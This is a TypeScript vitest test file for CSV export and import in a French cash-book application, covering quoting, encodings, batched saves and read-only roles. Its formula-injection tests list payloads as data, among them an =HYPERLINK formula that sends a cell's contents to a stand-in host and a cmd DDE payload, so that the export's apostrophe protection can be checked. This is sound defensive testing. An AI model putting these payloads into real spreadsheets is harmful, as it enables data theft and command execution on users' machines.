import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import { catalogueModules, type DefinitionModule, type Valeurs } from '../../core';
import { base64Utf8, nomFichierCsv, texteCsv } from './ecrireCsv';
import { importerCsv, MESSAGE_IMPORT_ILLISIBLE, MESSAGE_IMPORT_LECTEUR, MESSAGE_IMPORT_VIDE } from './importerCsv';
import { analyserCsv } from './lireCsv';

const module1 = catalogueModules.find((m) => m.id === 'module1') as DefinitionModule;
const module2 = catalogueModules.find((m) => m.id === 'module2') as DefinitionModule;
const utf8 = (t: string) => new TextEncoder().encode(t);
const MAINTENANT = new Date(2026, 10, 28, 9, 30);

/** Imports into an array, as the screen's save path would into the store. */
async function importer(octets: Uint8Array, module = module1, sauver?: (lot: Valeurs[]) => Promise<number>) {
  const sauvees: Valeurs[] = [];
  const r = await importerCsv({
    module,
    octets,
    peutEcrire: true,
    maintenant: () => MAINTENANT,
    sauver:
      sauver ??
      (async (lot) => {
        sauvees.push(...lot);
        return lot.length;
      }),
  });
  return { ...r, sauvees };
}

const difficiles: Valeurs = {
  numero_mvt: 'CAI-2026-0001',
  date_operation: '28/11/2026',
  type_mouvement: 'Sortie',
  categorie: 'Tontine & Cotisation',
  libelle_operation: 'Tontine; quartier "Les Amis"',
  montant_mvt: 2500.5,
  mode_paiement: 'Wave',
  statut: 'Validée',
  observations: 'Ligne 1\nLigne 2 ; "citée"\r\nLigne 3',
};
const simple: Valeurs = {
  ...difficiles,
  numero_mvt: 'CAI-2026-0002',
  libelle_operation: 'Marché',
  montant_mvt: -500,
  observations: '',
};

describe('export CSV', () => {
  it('écrit BOM, en-tête des libellés, CR LF entre les lignes, sans saut final, et cite ce qui doit l’être', () => {
    const texte = texteCsv(module1, [simple, difficiles]);
    expect(texte.startsWith('\uFEFF')).toBe(true);
    expect(texte.endsWith('\n')).toBe(false);
    const [entete, l1] = texte.slice(1).split('\r\n');
    expect(entete).toBe(
      'N° opération;Date;Sens;Catégorie;Motif / Description;Montant;Canal;Statut;Notes de suivi quotidien, récurrence mensuelle et arbitrage budgétaire',
    );
    expect(l1).toBe('CAI-2026-0002;28/11/2026;Sortie;Tontine & Cotisation;Marché;-500;Wave;Validée;');
    expect(texte).toContain(';"Tontine; quartier ""Les Amis""";2500.5;');
    expect(texte).toContain(';"Ligne 1\nLigne 2 ; ""citée""\r\nLigne 3"');
  });

  it('nomme le fichier du module et du jour', () => {
    expect(nomFichierCsv(module1, MAINTENANT)).toBe('module1-28-11-2026.csv');
  });

  it('exporte les champs calculés et rien des champs communs', () => {
    const texte = texteCsv(module2, [
      { id: 'x', op_uuid: 'y', quantite: 12, prix_unitaire: 25000, montant_total: 300000, est_exemple: true },
    ]);
    const [entete, ligne] = texte.slice(1).split('\r\n');
    expect(entete?.split(';')).toEqual(module2.champs.map((c) => c.libelle));
    expect(ligne).toBe(';;;;;12;25000;300000;;;;');
  });
});

describe('aller-retour export → import', () => {
  it('rend les cellules avec « ; », guillemets et sauts de ligne à l’identique, en nouvelles fiches', async () => {
    const r = await importer(utf8(texteCsv(module1, [difficiles, simple])));
    expect(r).toMatchObject({ ok: true, importees: 2, message: '2 ligne(s) importée(s) depuis le fichier CSV.' });
    const attendues = [difficiles, simple].map((f) => ({
      ...f,
      observations: String(f.observations).trim(),
      est_exemple: false,
    }));
    expect(r.sauvees).toEqual(attendues);
    expect(r.sauvees.every((v) => v.id === undefined)).toBe(true);
  });

  it('est relu par le module csv de Python avec les mêmes cellules', () => {
    const dossier = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-'));
    const fichier = path.join(dossier, 'export.csv');
    fs.writeFileSync(fichier, Buffer.from(base64Utf8(texteCsv(module1, [difficiles, simple])), 'base64'));
    const lu = execFileSync('python3', [
      '-c',
      'import csv,json,sys\nwith open(sys.argv[1], newline="", encoding="utf-8-sig") as f: print(json.dumps(list(csv.reader(f, delimiter=";"))))',
      fichier,
    ]);
    fs.rmSync(dossier, { recursive: true });
    const texte = (v: unknown) => (v === undefined ? '' : String(v));
    expect(JSON.parse(lu.toString())).toEqual([
      module1.champs.map((c) => c.libelle),
      ...[difficiles, simple].map((f) => module1.champs.map((c) => texte(f[c.cle]))),
    ]);
  }, 30_000);
});

describe('textes qu’un tableur prendrait pour des formules', () => {
  // libelle → cell as a spreadsheet reads it; the import gives the libelle back.
  const cas: [string, string][] = [
    ['=HYPERLINK("http://x.test/?d="&A1,"Reçu")', `'=HYPERLINK("http://x.test/?d="&A1,"Reçu")`],
    ["+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
    ['-2+3', "'-2+3"],
    ['@SOMME(A1:A9)', "'@SOMME(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['+242 06 123 45 67', "'+242 06 123 45 67"],
    ["'=déjà protégé", "''=déjà protégé"],
    ["'apostrophe ordinaire", "'apostrophe ordinaire"],
    ['-5000', '-5000'],
    ['Marché = 5 000', 'Marché = 5 000'],
  ];
  const fiches: Valeurs[] = cas.map(([libelle], i) => ({
    ...simple,
    numero_mvt: `CAI-${i}`,
    libelle_operation: libelle,
  }));

  it('écrit une apostrophe devant, laisse les nombres nombres, et le module csv de Python lit ces cellules', () => {
    const dossier = fs.mkdtempSync(path.join(os.tmpdir(), 'csv-'));
    const fichier = path.join(dossier, 'export.csv');
    fs.writeFileSync(fichier, Buffer.from(base64Utf8(texteCsv(module1, fiches)), 'base64'));
    const lu = execFileSync('python3', [
      '-c',
      'import csv,json,sys\nwith open(sys.argv[1], newline="", encoding="utf-8-sig") as f: print(json.dumps(list(csv.reader(f, delimiter=";"))))',
      fichier,
    ]);
    fs.rmSync(dossier, { recursive: true });
    const lignes = JSON.parse(lu.toString()) as string[][];
    const colonne = (cle: string) => module1.champs.findIndex((c) => c.cle === cle);
    expect(lignes.slice(1).map((l) => l[colonne('libelle_operation')])).toEqual(cas.map(([, cellule]) => cellule));
    expect(new Set(lignes.slice(1).map((l) => l[colonne('montant_mvt')]))).toEqual(new Set(['-500']));
  }, 30_000);

  it('l’import retire l’apostrophe et rend chaque texte à l’identique', async () => {
    const r = await importer(utf8(texteCsv(module1, fiches)));
    expect(r.sauvees.map((v) => v.libelle_operation)).toEqual(cas.map(([libelle]) => libelle));
    expect(r.sauvees.every((v) => v.montant_mvt === -500)).toBe(true);
  });

  it('un fichier écrit à la main garde un montant précédé d’une apostrophe', async () => {
    const r = await importer(utf8("Montant;Motif / Description\n'-5000;'=1+1"));
    expect(r.sauvees[0]).toMatchObject({ montant_mvt: -5000, libelle_operation: '=1+1' });
  });
});

describe('import de fichiers venus d’ailleurs', () => {
  it('lit un fichier à virgules « Date,Montant » et convertit les montants', async () => {
    const csv = 'Date,Montant\n01/12/2026,25 000\n02/12/2026,"12,5"\n03/12/2026,abc\n04/12/2026,\n05/12/2026,-500\n';
    const r = await importer(utf8(csv));
    expect(r.importees).toBe(5);
    expect(r.sauvees.map((v) => [v.date_operation, v.montant_mvt])).toEqual([
      ['01/12/2026', 25000],
      ['02/12/2026', 12.5],
      ['03/12/2026', 0],
      ['04/12/2026', 0],
      ['05/12/2026', -500],
    ]);
  });

  it('importe une ligne de séparateurs seuls en fiche aux valeurs générées, saute les lignes blanches', async () => {
    const r = await importer(utf8('Date;Montant;Motif / Description\r\n;;\r\n   \r\n'));
    expect(r).toMatchObject({ ok: true, importees: 1 });
    expect(r.sauvees[0]).toMatchObject({ date_operation: '28/11/2026', montant_mvt: 0, libelle_operation: '' });
  });

  it('reconnaît les colonnes par clé ou libellé sans casse, ignore les autres, génère les valeurs automatiques', async () => {
    const csv =
      '\uFEFFMONTANT;Montant (FCFA);statut;numero_mvt\r\n1500;999;Imprévu\r\n\r\n   \r\n2000;1;Validée;REF-1\r\n';
    const r = await importer(utf8(csv));
    expect(r.sauvees).toEqual([
      {
        est_exemple: false,
        montant_mvt: 1500,
        statut: 'Imprévu',
        numero_mvt: 'CAI-2026-' + String(MAINTENANT.getTime()).slice(-4),
        date_operation: '28/11/2026',
      },
      { est_exemple: false, montant_mvt: 2000, statut: 'Validée', numero_mvt: 'REF-1', date_operation: '28/11/2026' },
    ]);
  });

  it('recalcule les champs calculés', async () => {
    const r = await importer(
      utf8('quantite;prix_unitaire;montant_verse;Objectif cible\n12;25 000;175000;1\n'),
      module2,
    );
    expect(r.sauvees[0]).toMatchObject({ montant_total: 300000, reste_a_payer: 125000 });
  });
});

describe('fichiers refusés sans rien importer', () => {
  const latin1 = Uint8Array.from(
    [...'Date;Montant;Motif / Description\n01/12/2026;100;']
      .map((c) => c.charCodeAt(0))
      .concat([0x45, 0x70, 0x69, 0x63, 0x65, 0x72, 0x69, 0x65, 0x20, 0xe9, 0x74, 0xe9, 0x0a]),
  );
  const utf16 = Uint8Array.from([
    0xff,
    0xfe,
    ...[...'Date;Montant\n01/12/2026;100\n'].flatMap((c) => [c.charCodeAt(0), 0]),
  ]);
  const utf16SansMarque = utf16.slice(2);
  it.each([
    ['BOM et en-tête seuls', utf8('\uFEFFDate;Montant\r\n'), MESSAGE_IMPORT_VIDE],
    ['fichier vide', new Uint8Array(), MESSAGE_IMPORT_VIDE],
    ['BOM seul', utf8('\uFEFF'), MESSAGE_IMPORT_VIDE],
    ['Windows-1252 accentué', latin1, 'pas encodé en UTF-8'],
    ['UTF-16 avec marque', utf16, 'pas encodé en UTF-8'],
    ['UTF-16 sans marque', utf16SansMarque, 'pas encodé en UTF-8'],
    [
      'guillemet jamais refermé',
      utf8('Date;Motif / Description\n01/12/2026;ok\n02/12/2026;"pas fermé\n03/12/2026;x\n'),
      "guillemet ouvert à la ligne 3 n'est jamais refermé",
    ],
    [
      'trop volumineux',
      new Uint8Array(20 * 1024 * 1024 + 1).fill(0x41),
      'trop volumineux (20 Mo) : la limite est de 20 Mo',
    ],
  ])('%s', async (_cas, octets, message) => {
    const r = await importer(octets);
    expect(r.ok).toBe(false);
    expect(r.message).toContain(message);
    if (message !== MESSAGE_IMPORT_VIDE && !message.includes('volumineux'))
      expect(r.message.startsWith(MESSAGE_IMPORT_ILLISIBLE)).toBe(true);
    expect(r.sauvees).toEqual([]);
  });

  it('refuse le rôle lecteur avant de lire', async () => {
    let appels = 0;
    const r = await importerCsv({
      module: module1,
      octets: utf8('Date\n1\n'),
      peutEcrire: false,
      sauver: async () => ++appels,
    });
    expect(r).toEqual({ ok: false, importees: 0, message: MESSAGE_IMPORT_LECTEUR });
    expect(appels).toBe(0);
  });
});

describe('enregistrement par lots', () => {
  it('compte les lignes gardées et s’arrête sur une panne du magasin en gardant les lots déjà écrits', async () => {
    const lots: number[][] = [];
    const r = await importerCsv({
      module: module1,
      octets: utf8('Montant\n1\n2\n3\n4\n5\n6\n7\n'),
      peutEcrire: true,
      tailleLot: 3,
      sauver: async (lot) => {
        lots.push(lot.map((v) => Number(v.montant_mvt)));
        if (lots.length === 2) return lot.length - 1; // one line refused by the host
        if (lots.length === 3) throw new Error('QuotaExceededError');
        return lot.length;
      },
    });
    expect(lots).toEqual([[1, 2, 3], [4, 5, 6], [7]]);
    expect(r).toMatchObject({
      ok: false,
      importees: 5,
      message: `${MESSAGE_IMPORT_ILLISIBLE} 5 ligne(s) importée(s) avant l'erreur.`,
    });
  });

  it('rend la main à la boucle d’événements entre deux lots et annonce sa progression', async () => {
    const lignes = Array.from({ length: 10 }, (_, i) => String(i)).join('\n');
    let minuteurPasse = false;
    setTimeout(() => (minuteurPasse = true), 0);
    const vuParLot: boolean[] = [];
    const progressions: number[] = [];
    // Saves that never wait on anything: without an explicit yield the timer could not run.
    const r = await importerCsv({
      module: module1,
      octets: utf8(`Montant\n${lignes}`),
      peutEcrire: true,
      tailleLot: 4,
      progression: (p) => progressions.push(p.faites),
      sauver: async (lot) => {
        vuParLot.push(minuteurPasse);
        return lot.length;
      },
    });
    expect(r.importees).toBe(10);
    expect(vuParLot).toEqual([false, true, true]);
    expect(progressions).toEqual([0, 4, 8, 10]);
  });
});

describe('découpage des cellules', () => {
  it.each([
    ['guillemet au milieu d’une cellule', 'a;b"c;d"e;f', [['a', 'bc;de', 'f']]],
    ['cellules rognées, dernière toujours émise', ' a ; b ;', [['a', 'b', '']]],
    [
      'CR LF hors guillemets',
      'a;b\r\nc;d',
      [
        ['a', 'b'],
        ['c', 'd'],
      ],
    ],
    ['cellule citée vide gardée', '""', [['']]],
    [
      'lignes blanches sautées, ligne de séparateurs seuls gardée',
      'a;b\n \t \r\n\n;;\r\n ; ',
      [
        ['a', 'b'],
        ['', '', ''],
        ['', ''],
      ],
    ],
  ])('%s', (_cas, texte, attendu) => {
    expect(analyserCsv(texte, ';')).toEqual({ ok: true, valeur: attendu });
  });
});
